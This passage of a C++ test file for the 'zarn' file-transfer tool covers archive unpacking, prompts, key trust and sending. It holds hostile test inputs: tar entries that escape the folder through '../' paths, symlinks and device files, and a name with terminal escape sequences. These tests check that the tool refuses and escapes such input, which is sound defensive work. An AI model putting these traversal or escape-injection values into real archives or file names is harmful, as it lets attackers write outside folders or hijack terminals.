      {"link_absolute", {{"l", '2', "/tmp"}}, "symbolic link 'l' leads out of the folder"},
      {"device", {{"dev", '3', ""}}, "is a device file"},
      {"pax_path_out", {{"PaxHeader", 'x', pax_path("../pax")}, {"harmless", '0', "evil"}}, "leaves the folder"},
      // Longer than a path may be once it is below the receiving folder.
      {"too_deep", {{"PaxHeader", 'x', pax_path(deep + "/f")}, {"deep", '0', "far down"}}, "is too long a path"},
  };
  int port = 21030;
  for (const auto &c : cases) {
    SCOPED_TRACE(c.label);
    temp_dir outside;
    // The receiving folder sits one level down, so escapes land where the test can look. Unpacked
    // in in/evil, the entry "../../x" would end up as outside/x, and so would "l/x" through its
    // link to "../..".
    const std::string in = outside.file("in");
    ASSERT_EQ(mkdir(in.c_str(), 0755), 0);
    child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in});
    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
    raw_sender s(port++);
    ASSERT_TRUE(s.offer("evil.tar", ustar(c.entries)));
    // The transfer succeeds, since the stream and its checksum are right. Only the unpacking that
    // follows is refused, which the sender does not learn.
    EXPECT_EQ(s.verdict(), ACK);
    ASSERT_TRUE(z.wait_for_err("error: not extracting #1: unsafe archive: ", kWait)) << z.err();
    ASSERT_TRUE(z.wait_for_err("; the archive stays as " + in + "/evil.tar\n", kWait)) << z.err();
    EXPECT_NE(z.err().find(c.why), std::string::npos) << z.err();
    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
    struct stat st;
    for (const std::string &p : {outside.file("x"), in + "/x", abs_target, in + "/evil"})
      EXPECT_NE(lstat(p.c_str(), &st), 0) << p;
    // Only the archive itself is in the folder.
    EXPECT_EQ(run_command({"/bin/ls", "-A", in}, kWait).out, "evil.tar\n");
  }
}

// An archive that passes the checks and still cannot be unpacked: the
// unpacker's own complaint quotes a name from the network, which reaches the
// terminal escaped. Nothing is left of the attempt.
TEST(RecvExtract, AnArchiveThatCannotBeUnpackedIsReportedSafely) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir in;
  const int port = 21036;
  child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in.path()});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  raw_sender s(port);
  // A hard link to a target that is not in the archive: its path stays inside the folder, and the
  // failure comes only when the link is to be made. The target carries the escape sequences, so
  // the complaint has to quote them.
  ASSERT_TRUE(s.offer("odd.tar", ustar({{"h", '1', "\x1b[2J\x1b]0;owned\x07gone"}})));
  EXPECT_EQ(s.verdict(), ACK);
  ASSERT_TRUE(z.wait_for_err("; the archive stays as " + in.file("odd.tar") + "\n", kWait)) << z.err();
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
  EXPECT_NE(z.err().find("error: not extracting #1: cannot unpack: "), std::string::npos) << z.err();
  EXPECT_NE(z.err().find("\\x1b[2J\\x1b]0;owned\\x07gone"), std::string::npos) << z.err();
  // Goes over the whole of standard error, so it catches a raw control byte in any message and not
  // just in the one searched for above.
  for (unsigned char c : z.err()) EXPECT_TRUE(c == '\n' || (c >= 0x20 && c != 0x7f)) << int(c);
  EXPECT_EQ(run_command({"/bin/ls", "-A", in.path()}, kWait).out, "odd.tar\n");
}

// A stop while a large archive is unpacked ends the unpacking at once; the
// archive stays, and nothing of the half-made folder does.
TEST(RecvExtract, StopWhileUnpackingKeepsTheArchiveOnly) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir work;
  const std::string in = work.file("in"), archive = work.file("big.tar");
  ASSERT_EQ(mkdir(in.c_str(), 0755), 0);
  // One entry of 256 MiB of zeros: the data is a hole in the file sent.
  constexpr uint64_t kSize = uint64_t{256} << 20;
  // The header announces 256 MiB, but only the header is written. Extending the file then adds the
  // data and the two closing blocks as a hole that reads as zeros. The size is a multiple of 512,
  // so no padding is needed between them.
  write_file(archive, ustar_header({"big.bin", '0', ""}, kSize));
  ASSERT_EQ(truncate(archive.c_str(), static_cast<off_t>(512 + kSize + 1024)), 0);

  const int port = 21037;
  child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  child_process send({kZarn, "send", "-q", "--trust-new", "127.0.0.1:" + std::to_string(port), archive});
  // True while a folder whose name starts with .zarn-extract- exists in the receiving folder,
  // which is where the half-made result is kept. The last look of the test, at the names left in
  // that folder, relies on its removal.
  const auto unpacking = [&] {
    for (const auto &e : std::filesystem::directory_iterator(in))
      if (e.path().filename().string().rfind(".zarn-extract-", 0) == 0) return true;
    return false;
  };
  // The folder exists only while the unpacking runs, so it is looked for every millisecond. Twice
  // the usual wait is allowed because the transfer of the 256 MiB comes first.
  const auto deadline = std::chrono::steady_clock::now() + 2 * kWait;
  while (!unpacking() && std::chrono::steady_clock::now() < deadline) std::this_thread::sleep_for(1ms);
  ASSERT_TRUE(unpacking()) << z.out() << z.err();
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0) << z.err();
  // The sender had its confirmation before the unpacking began, so the interruption does not turn
  // its result into a failure.
  EXPECT_EQ(send.wait_exit(kWait), 0) << send.err();
  EXPECT_NE(z.err().find("error: not extracting #1: interrupted; the archive stays as " + in + "/big.tar\n"),
            std::string::npos)
      << z.err();
  EXPECT_EQ(z.out().find("extracted #1"), std::string::npos) << z.out();
  EXPECT_EQ(run_command({"/bin/ls", "-A", in}, kWait).out, "big.tar\n");
}

// The program on a terminal of its own (a pseudo-terminal `columns` wide,
// in a UTF-8 locale): standard input, output and error all on it.
class pty_child {
 public:
  // forkpty() gives the child the new terminal as standard input, output and error, and the parent
  // its master side in master_. The window size is set before the program starts, so its first
  // line is already laid out for the given width. LC_ALL is set after the fork and leaves the test
  // process as it was.
  pty_child(const std::vector<std::string> &argv, unsigned short columns) {
    struct winsize ws {};
    ws.ws_row = 24;
    ws.ws_col = columns;
    pid_ = forkpty(&master_, nullptr, nullptr, &ws);
    if (pid_ < 0) std::abort();
    if (pid_ == 0) {
      setenv("LC_ALL", "C.UTF-8", 1);
      std::vector<char *> args;
      for (const std::string &a : argv) args.push_back(const_cast<char *>(a.c_str()));
      args.push_back(nullptr);
      execv(args[0], args.data());
      _exit(127);
    }
  }
  ~pty_child() {
    // Sent even if the program has ended by itself: nothing else reaps this child, so until the
    // waitpid() below its pid cannot have passed to another process.
    kill(pid_, SIGKILL);
    waitpid(pid_, nullptr, 0);
    close(master_);
  }
  // Reads in steps of at most 50 ms, so the deadline is checked even when nothing comes. What was
  // read stays in seen_, so a later call can find text that came with an earlier one.
  bool wait_for(const std::string &text, std::chrono::milliseconds timeout) {
    const auto deadline = std::chrono::steady_clock::now() + timeout;
    while (seen_.find(text) == std::string::npos) {
      if (std::chrono::steady_clock::now() >= deadline) return false;
      struct pollfd p {master_, POLLIN, 0};
      if (poll(&p, 1, 50) <= 0) continue;
      char buf[4096];
      const ssize_t n = read(master_, buf, sizeof buf);
      // Once the program has closed the terminal, reading the master side fails on Linux instead
      // of returning 0. Both mean that no more text can come, and both end the wait.
      if (n <= 0) return false;
      seen_.append(buf, static_cast<std::size_t>(n));
    }
    return true;
  }
  void type(const std::string &keys) {
    if (write(master_, keys.data(), keys.size()) != static_cast<ssize_t>(keys.size())) std::abort();
  }
  const std::string &seen() const { return seen_; }

 private:
  pid_t pid_ = -1;
  int master_ = -1;
  std::string seen_;
};

// On a terminal, the first send to a receiver shows its key and the
// verification code and asks; "n" sends nothing and remembers nothing, "y"
// trusts the key for good. The code is the one the receiver shows.
TEST(SendTrust, FirstContactOnATerminalAsksAndKeepsTheAnswer) {
  temp_dir dir;
  // Receiver and sender have key folders of their own, so neither depends on a key of the user who
  // runs the tests, and the list of known peers starts empty.
  const std::string desk = dir.file("desk"), laptop = dir.file("laptop"), inbox = dir.file("in");
  write_file(dir.file("f.txt"), "hello");
  const run_result id = run_command({kZarn, "id", "--identity", desk}, kWait);
  ASSERT_EQ(id.status, 0) << id.err;
  const std::size_t fp_at = id.out.find("fingerprint  SHA256:");
  ASSERT_NE(fp_at, std::string::npos) << id.out;
  // The first 13 characters are the word "fingerprint" and two spaces. The 50 that follow are
  // "SHA256:" and 43 base64 characters, the unpadded form of a 32-byte hash.
  const std::string desk_key = id.out.substr(fp_at + 13, 50);

  const int port = 21045;
  const std::string target = "127.0.0.1:" + std::to_string(port);
  child_process z({kZarn, "recv", "-y", "--identity", desk, "-p", std::to_string(port), "-d", inbox});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  // The refusal comes first on purpose: the same question has to appear in the second round, which
  // shows that "n" left no trace of the key.
  for (const char *answer : {"n", "y"}) {
    SCOPED_TRACE(answer);
    pty_child send({kZarn, "send", "--identity", laptop, target, dir.file("f.txt")}, 100);
    ASSERT_TRUE(send.wait_for("trust this key and send? [y/N] ", kWait)) << send.seen();
    // The terminal turns each newline of the program into a carriage return and a newline, hence
    // \r\n in the expected text.
    EXPECT_NE(send.seen().find("first contact with " + target + "; its key is\r\n  " + desk_key + "\r\n"),
              std::string::npos)
        << send.seen();
    send.type(std::string(answer) + "\n");
    if (std::string(answer) == "n") {
      EXPECT_TRUE(send.wait_for("error: key not trusted; nothing was sent", kWait)) << send.seen();
      EXPECT_EQ(read_file(laptop + "/known_peers"), "");
      EXPECT_EQ(read_file(inbox + "/f.txt"), "");
      continue;
    }
    EXPECT_TRUE(send.wait_for("sent '" + dir.file("f.txt") + "' to " + target, kWait)) << send.seen();
    const std::size_t code_at = send.seen().find("verification code ");
    ASSERT_NE(code_at, std::string::npos) << send.seen();
    ASSERT_TRUE(z.wait_for_out("received #1: ", kWait)) << z.out();
    // The code is the 9 characters after the 18 of "verification code ". It is taken from the
    // sender's screen and looked for in the receiver's output, so two programs that showed
    // different codes would fail here.
    EXPECT_NE(z.out().find("(verification code " + send.seen().substr(code_at + 18, 9) + ")\n"), std::string::npos)
        << z.out() << send.seen();
  }
  // The newline in front makes the entry start a line of its own, and the spaces on both sides of
  // the key make sure that the whole key is stored and not just a part of it.
  EXPECT_NE(read_file(laptop + "/known_peers").find("\n" + target + " " + desk_key + " "), std::string::npos)
      << read_file(laptop + "/known_peers");
  EXPECT_EQ(read_file(inbox + "/f.txt"), "hello");
  // Known now: sent without a question, from a pipe too.
  const run_result again = run_command({kZarn, "send", "--identity", laptop, target, dir.file("f.txt")}, kWait);
  EXPECT_EQ(again.status, 0) << again.err;
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);

  // A key that others may read is refused, and the message names it.
  ASSERT_EQ(chmod((desk + "/key.pem").c_str(), 0644), 0);
  // Mode 0644 lets group and others read the key file, and the command then fails with 1 instead
  // of using the key.
  const run_result open_key = run_command({kZarn, "id", "--identity", desk}, kWait);
  EXPECT_EQ(open_key.status, 1);
  EXPECT_NE(open_key.err.find("error: cannot open this machine's key: identity key " + desk + "/key.pem"),
            std::string::npos)
      << open_key.err;
}

TEST(RecvPrompt, ShowsTheWholeNameEscapedOrCutInTheMiddle) {
  // 50 letters and the 20 characters of "-final-3.pdf.desktop". The true file type stands at the
  // very end, so a cut that kept only the start would hide what is being accepted.
  const std::string name70 = std::string(50, 'r') + "-final-3.pdf.desktop";
  ASSERT_EQ(name70.size(), 70u);
  const std::string tricky = "it's\xe2\x80\x8b.txt";  // a quote and U+200B
  const std::string ellipsis = "\xe2\x80\xa6";
  // The width of 80 works out as 11 columns before the name, 32 after it and 36 for the name, 79
  // together. Those 36 are 17 from the start, the ellipsis and 18 from the end. A quote within the
  // name is escaped, so the name cannot appear to end early and go on as text of the prompt.
  const struct {
    const char *label;
    std::string name;
    unsigned short columns;
    std::string shown;  // the prompt line
  } cases[] = {
      {"whole_70_bytes", name70, 160, "accept #1 '" + name70 + "' (1 B) from 127.0.0.1? [y/N/a] "},
      // 80 columns leave 36 for the name: its start, "…", and its end.
      {"cut_keeps_the_end", name70, 80,
       "accept #1 '" + name70.substr(0, 17) + ellipsis + name70.substr(70 - 18) + "' (1 B) from 127.0.0.1? [y/N/a] "},
      {"quote_and_zero_width", tricky, 80, "accept #1 'it\\'s\\u200b.txt' (1 B) from 127.0.0.1? [y/N/a] "},
      {"hidden_warned", ".profile", 80, "accept #1 '.profile' (1 B, hidden name!) from 127.0.0.1? [y/N/a] "},
  };
  int port = 21020;
  for (const auto &c : cases) {
    SCOPED_TRACE(c.label);
    temp_dir dir;
    // Neither --yes nor --ask is given: on a terminal, asking is the default. The same command
    // line with a pipe as its input is a usage error, tested further down.
    pty_child z({kZarn, "recv", "-p", std::to_string(port), "-d", dir.path()}, c.columns);
    ASSERT_TRUE(z.wait_for("receiving on port", kWait)) << z.seen();
    raw_sender s(port++);
    ASSERT_TRUE(s.offer(c.name, "x"));
    ASSERT_TRUE(z.wait_for(c.shown, kWait)) << z.seen();
    z.type("y\n");
    EXPECT_EQ(s.verdict(), ACK);
    ASSERT_TRUE(z.wait_for("received #1: ", kWait)) << z.seen();
    // The file stored is the one the prompt named.
    EXPECT_EQ(read_file(dir.file(c.name)), "x");
  }
}

// The receiver's progress line on a narrow terminal: names cut in their
// middle (escaped once, as everywhere else) until it fits, then the count of
// the transfers left out.
TEST(RecvTerminal, ProgressLineFitsTheTerminal) {
  temp_dir dir;
  const int port = 21025;
  pty_child z({kZarn, "recv", "-y", "-p", std::to_string(port), "-d", dir.path()}, 40);
  ASSERT_TRUE(z.wait_for("receiving on port", kWait)) << z.seen();
  raw_sender first(port);
  // 150000 of 1000000 bytes make the 15 % of the progress line. The rest is never sent, so the
  // transfer stays on the line. The ESC in the name has to be shown as \x1b before the name is
  // cut.
  ASSERT_TRUE(first.header("a\x1bz" + std::string(30, 'x') + ".bin", 1000000) &&
              first.bytes(std::string(150000, 'b')));
  ASSERT_TRUE(z.wait_for("\rreceiving #1 a\\x1bz", kWait)) << z.seen();
  raw_sender second(port);
  ASSERT_TRUE(second.header("second-file.dat", 1000000) && second.bytes(std::string(150000, 'b')));
  // The expected line takes 32 of the 40 columns. The sequence at its end erases the rest of the
  // row, where a longer line drawn before would otherwise still show.
  ASSERT_TRUE(z.wait_for("\rreceiving #1 a\xe2\x80\xa6.bin 15%, +1 more\x1b[K", kWait)) << z.seen();
  // Two backslashes in a row would mean that a name already escaped was escaped a second time.
  EXPECT_EQ(z.seen().find("\\\\x1b"), std::string::npos) << z.seen();
}

// A receiver written here: takes `verdicts.size()` connections, checks each
// stream byte by byte, and answers each with the verdict for its name. The
// program sends several files at once, so they may come in any order.
class raw_receiver {
 public:
  struct received {
    std::string name, data;
    bool checksum_ok = false;
  };

  // Port 0 lets the kernel pick a free port, and getsockname() reads it back. The socket listens
  // before the thread starts, so a sender may connect as soon as the constructor is done, and its
  // connection waits in the queue until serve() takes it. The timeout on the listening socket ends
  // serve() when fewer senders come than there are verdicts.
  explicit raw_receiver(std::map<std::string, uint8_t> verdicts) : verdicts_(std::move(verdicts)) {
    fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    int one = 1;
    setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    if (bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(fd_, 16) != 0 ||
        getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &len) != 0)
      std::abort();
    port_ = ntohs(a.sin_port);
    set_timeouts(fd_);
    thread_ = std::thread([this] { serve(); });
  }
  ~raw_receiver() {
    // The shutdown wakes a thread that still waits in accept(). The descriptor is closed only
    // after the join, since its number could otherwise be given to another file while the thread
    // still uses it.
    shutdown(fd_, SHUT_RDWR);
    if (thread_.joinable()) thread_.join();
    close(fd_);
  }
  int port() const { return port_; }
  // Valid once the thread is done: call after the sender has finished.
  // Sorted by name.
  const std::vector<received> &got() {
    // The join is what makes got_ readable here without a lock, as the thread appends to it until
    // it ends. Later calls find nothing to join and return the same list.
    if (thread_.joinable()) thread_.join();
    std::sort(got_.begin(), got_.end(), [](const received &a, const received &b) { return a.name < b.name; });
    return got_;
  }

 private:
  void serve() {
    // One round for each entry of the map, so a sender that opens fewer connections leaves the
    // thread waiting until the timeout, and one that opens more finds them unanswered.
    for (std::size_t i = 0; i < verdicts_.size(); ++i) {
      const int c = accept(fd_, nullptr, nullptr);
      if (c < 0) return;
      set_timeouts(c);
      received r;
      uint8_t n[4], s[8], sum[8];
      // Reads the fields in their order on the wire: a name length of 4 bytes, the name, a size of
      // 8 bytes, the data and a checksum of 8 bytes. A stream that ends early leaves checksum_ok
      // false, and the connection is still answered and recorded, so a test sees it.
      if (read_all(c, n, 4)) {
        r.name.resize(little_endian(n, 4));
        if (read_all(c, r.name.data(), r.name.size()) && read_all(c, s, 8)) {
          r.data.resize(little_endian(s, 8));
          if (read_all(c, r.data.data(), r.data.size()) && read_all(c, sum, 8))
            r.checksum_ok = little_endian(sum, 8) == checksum_of(r.data);
        }
      }
      // The answer depends on the name alone and not on the checksum, so a test can have good data
      // refused. A name that is not in the map gets NAK.
      const auto v = verdicts_.find(r.name);
      const uint8_t verdict = v == verdicts_.end() ? NAK : v->second;
      write_all(c, &verdict, 1);
      close(c);
      got_.push_back(std::move(r));
    }
  }

  std::map<std::string, uint8_t> verdicts_;
  std::vector<received> got_;
  int fd_ = -1;
  int port_ = 0;
  std::thread thread_;
};

TEST(SendCommand, SendsEachFileAndSucceedsWhenAllAreConfirmed) {
  temp_dir dir;
  write_file(dir.file("one.txt"), "first file");
  write_file(dir.file("two.bin"), std::string(300000, '\x5a'));
  raw_receiver peer({{"one.txt", ACK}, {"two.bin", ACK}});
  const run_result r = run_command(
      {kZarn, "send", "--plain", "127.0.0.1:" + std::to_string(peer.port()), dir.file("one.txt"), dir.file("two.bin")},
      kWait);
  EXPECT_EQ(r.status, 0) << r.err;
  // An assertion rather than an expectation, because the lines below index into the list. The
  // order there is by name, whichever file arrived first.
  ASSERT_EQ(peer.got().size(), 2u);
  EXPECT_EQ(peer.got()[0].name, "one.txt");
  EXPECT_EQ(peer.got()[0].data, "first file");
  EXPECT_EQ(peer.got()[1].name, "two.bin");
  EXPECT_EQ(peer.got()[1].data.size(), 300000u);
  EXPECT_TRUE(peer.got()[0].checksum_ok && peer.got()[1].checksum_ok);
  const std::string target = "127.0.0.1:" + std::to_string(peer.port());
  EXPECT_NE(r.out.find("sent '" + dir.file("one.txt") + "' to " + target + "\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("sent '" + dir.file("two.bin") + "' to " + target + "\n"), std::string::npos) << r.out;
  // Carriage returns belong to the progress line, which is drawn on a terminal only. A log file or
  // a pipe gets whole lines.
  EXPECT_EQ(r.err.find('\r'), std::string::npos) << "not a terminal: no carriage return: " << r.err;
  EXPECT_NE(r.err.find("zarn: '" + dir.file("one.txt") + "' 10 B in "), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("2 of 2 files confirmed"), std::string::npos) << r.err;
}

TEST(SendCommand, FailsWhenAnyFileIsNotConfirmed) {
  temp_dir dir;
  write_file(dir.file("good"), "g");
  write_file(dir.file("bad"), "b");
  write_file(dir.file("odd"), "o");
  // NAK, then a byte that is no verdict: neither confirms a file.
  raw_receiver peer({{"bad", NAK}, {"odd", 0x41}, {"good", ACK}});
  const run_result r = run_command({kZarn, "send", "--plain", "127.0.0.1:" + std::to_string(peer.port()), dir.file("bad"),
                                    dir.file("odd"), dir.file("missing"), dir.file("good")},
                                   kWait);
  EXPECT_EQ(r.status, 1) << r.err;
  // Three connections for four files: the missing file fails before a connection is opened for it.
  // It stands before the good file on the command line, and the good one is sent all the same.
  EXPECT_EQ(peer.got().size(), 3u) << "the missing file never reaches the network";
  EXPECT_NE(r.err.find("error: '" + dir.file("bad") + "' not sent: send failed: the receiver answered NAK"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("error: '" + dir.file("odd") + "' not sent: "), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("error: '" + dir.file("missing") + "' not sent: "), std::string::npos) << r.err;
  EXPECT_NE(r.out.find("sent '" + dir.file("good") + "'"), std::string::npos) << r.out;
  EXPECT_NE(r.err.find("1 of 4 files confirmed"), std::string::npos) << r.err;
}

// An environment variable set for the life of the guard.
class scoped_env {
 public:
  // Processes started while the guard lives inherit the variable. At its end the variable is
  // unset, whatever it held before. Only the pointer to the name is kept, so the name has to
  // outlive the guard, as a string literal does.
  scoped_env(const char *name, const std::string &value) : name_(name) { setenv(name, value.c_str(), 1); }
  ~scoped_env() { unsetenv(name_); }
  void set(const std::string &value) { setenv(name_, value.c_str(), 1); }

 private:
  const char *name_;
};

// Every entry below `root`: "d" for a folder, "l:TARGET" for a symbolic
// link, "f:CONTENT" for a file.
std::map<std::string, std::string> tree_of(const std::string &root) {
  namespace fs = std::filesystem;
  std::map<std::string, std::string> tree;
  for (const fs::directory_entry &e : fs::recursive_directory_iterator(root)) {
    const std::string rel = fs::relative(e.path(), root).string();
    // The link test comes first because is_directory() follows links: a link to a folder would
    // otherwise be entered as a folder.
    if (e.is_symlink())
      tree[rel] = "l:" + fs::read_symlink(e.path()).string();
    else if (e.is_directory())
      tree[rel] = "d";
    else
      tree[rel] = "f:" + read_file(e.path().string());
  }
  return tree;
}

TEST(SendFolder, NestedFilesEmptyFolderLinkAndNewlineNameArriveIntact) {
  SKIP_WITHOUT_FOLDERS();
  temp_dir work;
  const std::string src = work.file("photos"), in = work.file("in"), tmp = work.file("tmp");
  for (const std::string &d : {src, src + "/sub", src + "/sub/deep", src + "/empty", in, tmp})
    ASSERT_EQ(mkdir(d.c_str(), 0755), 0) << d;
  write_file(src + "/a.txt", "top");
  write_file(src + "/sub/deep/b.bin", std::string(200000, '\x7e'));
  write_file(src + "/new\nline", "odd name");
  // Names are bytes: one in UTF-8 beyond ASCII, one that is no UTF-8 at all.
  write_file(src + "/caf\xc3\xa9.txt", "utf8");
  write_file(src + "/caf\xe9", "latin");
  ASSERT_EQ(symlink("sub/deep/b.bin", (src + "/link").c_str()), 0);
  // The archive is packed in TMPDIR, and removed afterwards.
  const scoped_env tmpdir("TMPDIR", tmp);

  // The mask can only be read by setting it, so it is set to some value and put back at once. It
  // is needed for the mode check further down.
  const mode_t mask = umask(022);
  umask(mask);
  // The receiver in the plain C locale, as a service runs; the sender in it
  // and in a UTF-8 one.
  const int port = 21040;
  scoped_env lc_all("LC_ALL", "C");
  child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  // Both rounds send the same folder. In the second the name "photos" is already taken, so the
  // result becomes "photos.1". The receiver was started before the loop and keeps the C locale;
  // the change of LC_ALL reaches only the senders.
  for (const auto &[folder, locale] : {std::pair{"photos", "C"}, std::pair{"photos.1", "C.UTF-8"}}) {
    SCOPED_TRACE(folder);
    lc_all.set(locale);
    const run_result r =
        run_command({kZarn, "send", "--trust-new", "127.0.0.1:" + std::to_string(port), src + "/"}, kWait);
    EXPECT_EQ(r.status, 0) << r.err;
    // The five files hold 3 + 200000 + 8 + 4 + 5 = 200020 bytes, shown as 200.0 KB. The 9 entries
    // reported after unpacking are these five, the link, and the folders sub, sub/deep and empty.
    EXPECT_NE(r.err.find("zarn: packing 5 files (200.0 KB)"), std::string::npos) << r.err;
    EXPECT_EQ(r.out, "sent '" + src + "/' as 'photos.tar' to 127.0.0.1:" + std::to_string(port) + "\n");
    ASSERT_TRUE(z.wait_for_out("extracted #", kWait)) << z.out() << z.err();
    ASSERT_TRUE(z.wait_for_out(": " + in + "/" + folder + " (9 entries)\n", kWait)) << z.out();
    EXPECT_EQ(tree_of(in + "/" + folder), tree_of(src));
    // A folder like any other made here, not a private one.
    struct stat st {};
    ASSERT_EQ(stat((in + "/" + folder).c_str(), &st), 0);
    // With a mask of 022 this is 0755, the mode of a folder that mkdir makes. A folder made
    // private for the unpacking has to be opened up to it.
    EXPECT_EQ(st.st_mode & 0777, 0777 & ~mask) << std::oct << st.st_mode;
    EXPECT_EQ(run_command({"/bin/ls", "-A", tmp}, kWait).out, "");
  }
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
  // The archives were removed once unpacked.
  EXPECT_EQ(run_command({"/bin/ls", "-A", in}, kWait).out, "photos\nphotos.1\n");
}

// A receiver of the plain protocol only: it reads what comes, takes it for
// a header it cannot use, and closes, as older receivers and those without
// a key do with a handshake.
TEST(SendCommand, ReceiverWithoutSecureTransfersIsNotUsedSilently) {
  temp_dir dir;
  write_file(dir.file("secret-name.txt"), "secret content");
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t len = sizeof a;
  ASSERT_EQ(bind(fd, reinterpret_cast<sockaddr *>(&a), sizeof a), 0);
  ASSERT_EQ(listen(fd, 8), 0);
  ASSERT_EQ(getsockname(fd, reinterpret_cast<sockaddr *>(&a), &len), 0);
  set_timeouts(fd);
  std::string seen;
  // Takes every connection that comes and not just the first, so a second attempt, made in the
  // clear after the handshake failed, would be caught in "seen" as well.
  std::thread old_receiver([&] {
    for (;;) {
      const int c = accept(fd, nullptr, nullptr);
      if (c < 0) return;
      set_timeouts(c);
      char buf[4096];
      const ssize_t n = recv(c, buf, sizeof buf, 0);
      if (n > 0) seen.append(buf, static_cast<std::size_t>(n));
      close(c);
    }
  });
  const std::string target = "127.0.0.1:" + std::to_string(ntohs(a.sin_port));
  const run_result r = run_command({kZarn, "send", target, dir.file("secret-name.txt")}, kWait);
  // Wakes the thread from accept(). The join that follows has to come before "seen" is read, since
  // the thread writes to it.
  shutdown(fd, SHUT_RDWR);
  old_receiver.join();
  close(fd);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_NE(r.err.find("error: " + target + " does not accept secure transfers; nothing was sent\n"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("'zarn send --plain'"), std::string::npos) << r.err;
  EXPECT_FALSE(seen.empty()) << "nothing reached the receiver: the test shows nothing";
  EXPECT_EQ(seen.find("secret"), std::string::npos) << "the file's name or content left in the clear";
}

// Twelve files, yet the first failed connection settles it for all of them: the reason appears
// once, and a second line gives the number of files left unsent.
TEST(SendCommand, BatchStopsAtOnceWhenTheReceiverIsNotReachable) {
  temp_dir dir;
  std::vector<std::string> argv = {kZarn, "send", "127.0.0.1:1"};
  for (int i = 0; i < 12; ++i) {
    write_file(dir.file("f" + std::to_string(i)), "data");
    argv.push_back(dir.file("f" + std::to_string(i)));
  }
  const run_result r = run_command(argv, kWait);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_NE(r.err.find("error: send failed: connect to 127.0.0.1:1 failed: Connection refused\n"), std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("error: receiver not reachable: 12 files not sent\n"), std::string::npos) << r.err;
  // One line says why, not one per file.
  EXPECT_EQ(count_of(r.err, "connect to"), 1u) << r.err;
}

TEST(SendCommand, SaysWhileTheReceiverHasNotAccepted) {
  temp_dir dir;
  // Larger than what the socket buffers hold, so the data stops moving.
  write_file(dir.file("big.bin"), std::string(16 << 20, 'w'));
  const int port = 21041;
  child_process z({kZarn, "recv", "--ask", "-p", std::to_string(port), "-d", dir.file("")});
  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
  child_process send({kZarn, "send", "--trust-new", "127.0.0.1:" + std::to_string(port), dir.file("big.bin")});
  // The prompt shows that the offer has arrived. The sender's message is waited for while this
  // question is still open, and only then is it answered.
  ASSERT_TRUE(z.wait_for_err("accept #1 'big.bin'", kWait)) << z.err();
  ASSERT_TRUE(send.wait_for_err("zarn: '" + dir.file("big.bin") + "': waiting for 127.0.0.1:" + std::to_string(port) +
                                    " to accept",
                                kWait))
      << send.err();
  z.write_input("y\n");
  EXPECT_EQ(send.wait_exit(kWait), 0) << send.err();
  EXPECT_EQ(send.err().find('\r'), std::string::npos) << "not a terminal: no carriage return";
  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
}

TEST(SendCommand, NobodyListeningIsAFailure) {
  temp_dir dir;
  write_file(dir.file("f"), "data");
  // Port 1 on loopback: nothing listens in a fresh namespace.
  const run_result r = run_command({kZarn, "send", "127.0.0.1:1", dir.file("f")}, kWait);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("not sent"), std::string::npos) << r.err;
}

// Discovery's UDP port is bound in this namespace (the program listens).
bool udp_port_bound(int port) {
  // The kernel lists local addresses with the port as four hex digits, so 9877 is looked for as
  // ":2695 ". The colon and the space make it a whole field and not a part of a longer number.
  char want[16];
  std::snprintf(want, sizeof want, ":%04X ", port);
  const std::string table = read_file("/proc/net/udp");
  return table.find(want) != std::string::npos;
}

// The first Ctrl-C (or SIGTERM, SIGHUP) ends the program at once, whatever
// it is doing: looking for the peer, or packing a folder.
TEST(SendCommand, InterruptStopsThePeerSearchAtOnce) {
  temp_dir dir;
  write_file(dir.file("f"), "data");
  for (int sig : {SIGINT, SIGTERM, SIGHUP}) {
    SCOPED_TRACE(sig);
    child_process send({kZarn, "send", "--peer", "nobody-here", "--seconds", "60", dir.file("f")});
    // The bound port is the sign that the search has begun. A signal sent earlier could arrive
    // while the program is still starting and would test something else. The wait for "\x01" only
    // reads the child's output for 20 ms.
    const auto deadline = std::chrono::steady_clock::now() + kWait;
    while (!udp_port_bound(9877) && std::chrono::steady_clock::now() < deadline) send.wait_for_err("\x01", 20ms);
    ASSERT_TRUE(udp_port_bound(9877));
    // 130 for all three signals, not 128 plus the number of the signal, which would be 143 for
